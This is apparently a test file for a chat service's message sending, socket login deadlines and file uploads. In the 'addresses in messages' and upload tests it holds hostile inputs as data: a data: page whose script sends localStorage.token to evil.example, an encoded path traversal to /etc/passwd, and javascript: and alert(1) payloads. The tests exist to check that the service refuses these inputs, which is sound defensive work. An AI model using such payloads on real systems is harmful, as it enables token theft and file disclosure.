describe('REST sends in the conversation list', () => {
  // The message goes in by a direct call on the service, without a socket for the sender, and must
  // still show up like one sent from a phone.
  it('a reminder from the administrator is an unread conversation of the receiver', async () => {
    await svc.im.sendMessage({ from: 'administrator', to: [MAKER], random: 5, body: text('请开通会员'), syncSender: false });
    const maker = await svc.phone(MAKER);
    const [c] = (await maker.ok('getConversationList')).conversationList;
    expect(c).toMatchObject({ conversationID: 'C2Cadministrator', unreadCount: 1, userProfile: { nick: '系统通知' } });
    // A direct call reports a refusal by rejecting with an object that holds the code, where a
    // socket request would be answered with it.
    await expect(svc.im.sendMessage({ from: 'administrator', to: [MAKER], random: 6, body: [{ MsgType: 'bad' }], syncSender: false })).rejects.toMatchObject({ code: 90002 });
  });
});

describe('sockets that do not log in', () => {
  // The shared clock stands still in this case, so the deadline runs in real time; 200 ms keeps
  // the wait short.
  it('are closed after the login deadline; a logged-in one stays, and one that logs out gets a new deadline', async () => {
    const quick = await startService({ db: database.db, now: () => clock.t, fileDir, loginDeadlineMs: 200 });
    extra.push(quick);
    // Without a user ID the phone connects but does not log in.
    const idle = await quick.phone();
    const user = await quick.phone(DEALER);
    expect(await idle.closed).toEqual({ code: 4003 });
    expect((await user.request('ping')).code).toBe(0);
    // Logging out leaves the socket open and starts the wait again; with no new login it is then
    // closed with the same 4003.
    expect((await user.request('logout')).code).toBe(0);
    expect(await user.closed).toEqual({ code: 4003 });
  });
});

describe('files of chat messages', () => {
  const PNG = Buffer.from(
    '89504e470d0a1a0a0000000d49484452000000010000000108060000001f15c4890000000d49444154789c63f8ffff3f0005fe02fea7d6a0a50000000049454e44ae426082',
    'hex',
  );
  // The default headers are evaluated at each call and so are signed by the current svc. Passing
  // {} replaces them and sends no signature at all.
  const upload = async (parts: { kind?: string; file?: Blob; name?: string }, headers: Record<string, string> = { 'x-im-userid': DEALER, 'x-im-usersig': svc.sig(DEALER) }) => {
    const form = new FormData();
    if (parts.kind) form.set('kind', parts.kind);
    if (parts.file) form.set('file', parts.file, parts.name ?? 'f');
    // No content type is set by hand: fetch writes it with the multipart boundary, and without
    // that the server could not split the parts.
    const res = await fetch(`${svc.base}/im/upload`, { method: 'POST', body: form, headers });
    return (await res.json()) as { code: number; msg: string; data: UploadedFile };
  };

  it('stores an image under its own name and serves it as what it is', async () => {
    const r = await upload({ kind: 'image', file: new Blob([PNG]), name: '../../报价.png' });
    expect(r).toMatchObject({ code: 0, data: { size: PNG.length, name: '报价.png', contentType: 'image/png', format: 'png' } });
    // The stored name is 32 hex digits and an extension; the folders in the uploaded name survive
    // neither here nor in the display name.
    expect(r.data.url).toMatch(/^\/im\/files\/[0-9a-f]{32}\.png$/);
    const got = await fetch(svc.base + r.data.url);
    expect(got.headers.get('content-type')).toBe('image/png');
    // nosniff makes the browser keep to the declared type instead of guessing one from the
    // content.
    expect(got.headers.get('x-content-type-options')).toBe('nosniff');
    // No disposition header, so a chat can show the image in place, unlike the download in the
    // next case.
    expect(got.headers.get('content-disposition')).toBeNull();
    expect(Buffer.from(await got.arrayBuffer())).toEqual(PNG);
  });

  it('serves a page uploaded as a file as a download, never as a page', async () => {
    const r = await upload({ kind: 'file', file: new Blob(['<html><script>alert(1)</script>']), name: 'x.html' });
    // Neither the .html name nor the content is taken over: an unrecognised file becomes a plain
    // byte stream with the extension bin.
    expect(r.data).toMatchObject({ contentType: 'application/octet-stream', format: 'bin' });
    const got = await fetch(svc.base + r.data.url);
    expect(got.headers.get('content-type')).toBe('application/octet-stream');
    expect(got.headers.get('content-disposition')).toBe('attachment');
    expect(got.headers.get('content-security-policy')).toContain('sandbox');
    // An encoded way out of the folder, a name too short, and a well-formed name with no file all
    // get the same 404. The slashes are encoded because fetch would resolve a plain ../ itself
    // before sending.
    for (const bad of ['/im/files/..%2F..%2Fetc%2Fpasswd', '/im/files/0123.png', `/im/files/${'a'.repeat(32)}.png`]) {
      expect((await fetch(svc.base + bad)).status).toBe(404);
    }
  });

  // The uploads are wrapped in functions because the table is built before beforeEach has started
  // a service. The blobs have no type and the default name f, so a wrong kind can be told from the
  // bytes alone.
  it.each<[string, () => Promise<{ code: number }>, number]>([
    ['no signature', () => upload({ kind: 'image', file: new Blob([PNG]) }, {}), 70003],
    ['another user’s signature', () => upload({ kind: 'image', file: new Blob([PNG]) }, { 'x-im-userid': DEALER, 'x-im-usersig': svc.sig(MAKER) }), 70013],
    ['no file part', () => upload({ kind: 'image' }), 7004],
    ['a text sent as an image', () => upload({ kind: 'image', file: new Blob(['not an image']) }), 4004],
    ['a picture sent as a video', () => upload({ kind: 'video', file: new Blob([PNG]) }), 4004],
    ['no kind', () => upload({ file: new Blob([PNG]) }), 6017],
  ])('refuses an upload with %s and keeps nothing', async (_name, run, code) => {
    expect((await run()).code).toBe(code);
    // tmp is a working folder of the service and may stay, but it has to be empty, so a refused
    // upload does not leave its partial file.
    expect(fs.readdirSync(fileDir).filter((f) => f !== 'tmp')).toEqual([]);
    expect(fs.readdirSync(path.join(fileDir, 'tmp'))).toEqual([]);
  });

  describe('addresses in messages', () => {
    // The builders below differ in which field holds the address, since each element type has its
    // own; a check that missed one field would fail one of the rows.
    const fileElem = (Url: string) => [{ MsgType: 'TIMFileElem', MsgContent: { Url, UUID: 'u', FileName: '今日报价单.pdf', FileSize: 10 } }];
    const imageElem = (URL: string) => [{ MsgType: 'TIMImageElem', MsgContent: { UUID: 'u', ImageFormat: 1, ImageInfoArray: [{ Type: 1, Size: 1, Width: 1, Height: 1, URL }] } }];
    // Two addresses in one element, and both count. An empty cover is the default.
    const videoElem = (VideoUrl: string, ThumbUrl = '') => [{ MsgType: 'TIMVideoFileElem', MsgContent: { VideoUrl, ThumbUrl, VideoUUID: 'v' } }];
    const soundElem = (Url: string) => [{ MsgType: 'TIMSoundElem', MsgContent: { Url, UUID: 's', Size: 1, Second: 1 } }];
    // A forward carries whole message bodies inside it, so addresses in there are reached only by
    // going down into MessageList.
    const relay = (inner: unknown[]) => [{ MsgType: 'TIMRelayElem', MsgContent: { Title: '聊天记录', MessageList: [{ From_Account: MAKER, MsgTimeStamp: 1, MsgBody: inner }] } }];
    const page = 'data:text/html;base64,' + Buffer.from('<script>fetch("//evil.example/?"+localStorage.token)</script>').toString('base64');
    // The right form for a file of this service, but nothing was uploaded under it.
    const missing = `/im/files/${'b'.repeat(32)}.pdf`;

    // own is the address of a file really uploaded in the case, so a row built on it fails for its
    // one foreign part: the host in one, the cover in another.
    it.each<[string, (own: string) => unknown[]]>([
      ['a data: page named like a price sheet', () => fileElem(page)],
      ['a foreign address', () => fileElem('https://evil.example/今日报价单.pdf')],
      ['a foreign address with one of our file names', (own) => imageElem(`https://evil.example${new URL(own).pathname}`)],
      ['our path with no file behind it', () => soundElem(missing)],
      ['a path outside the file folders', () => fileElem('/api/app/public/get_config')],
      ['a video whose cover is foreign', (own) => videoElem(own, 'javascript:alert(1)')],
      ['a foreign file inside a forward', () => relay(fileElem(page))],
    ])('refuses %s with 7004 and the Chinese text, and stores nothing', async (_name, body) => {
      const own = svc.base + (await upload({ kind: 'file', file: new Blob(['%PDF-1.4 x']), name: 'a.pdf' })).data.url;
      const dealer = await svc.phone(DEALER);
      const maker = await svc.phone(MAKER);
      const r = await dealer.request('sendMessage', { ID: `f-${++n}`, conversationID: `C2C${MAKER}`, random: n, body: body(own) });
      expect(r).toMatchObject({ code: 7004, msg: '文件不存在,请检查文件路径是否正确' });
      // The peer must not be told of a message that was refused.
      expect(await maker.pendingPushes()).toEqual([]);
      // The REST API refuses the same body with its own code.
      await expect(svc.im.sendMessage({ from: DEALER, to: [MAKER], random: n, body: body(own), syncSender: false, origins: new Set([svc.base]) })).rejects.toMatchObject({ code: 90002 });
    });

    it('accepts files it serves, by path or under the address the sender reached it by', async () => {
      const pdf = (await upload({ kind: 'file', file: new Blob(['%PDF-1.4 x']), name: 'a.pdf' })).data.url as string;
      const png = (await upload({ kind: 'image', file: new Blob([PNG]) })).data.url as string;
      const dealer = await svc.phone(DEALER);
      // Covers the full address, the bare path, a video with its cover, and a file inside a
      // forward: the places where the refused rows put theirs.
      for (const body of [fileElem(svc.base + pdf), fileElem(pdf), imageElem(svc.base + png), videoElem(svc.base + pdf, png), relay(imageElem(png))]) {
        expect((await dealer.request('sendMessage', { ID: `f-${++n}`, conversationID: `C2C${MAKER}`, random: n, body })).code).toBe(0);
      }
      // The same service reached as localhost is still this service.
      const local = svc.base.replace('127.0.0.1', 'localhost');
      // Just the host name differs from svc.base; the file and the port are the same.
      expect((await dealer.request('sendMessage', { ID: `f-${++n}`, conversationID: `C2C${MAKER}`, random: n, body: fileElem(local + pdf) })).code).toBe(0);
    });
  });

  it('refuses a file over 100 MB with 7005', async () => {
    // One byte over the limit: 100 × 1024 × 1024 is 104,857,600.
    const big = new Blob([new Uint8Array(100 * 1024 * 1024 + 1)]);
    expect((await upload({ kind: 'file', file: big })).code).toBe(7005);
    expect(fs.readdirSync(path.join(fileDir, 'tmp'))).toEqual([]);
    // A small upload right after shows that the refusal cut off that one request and left the
    // service able to take the next.
    expect((await upload({ kind: 'file', file: new Blob([new Uint8Array(1024)]) })).code).toBe(0);
  });
});
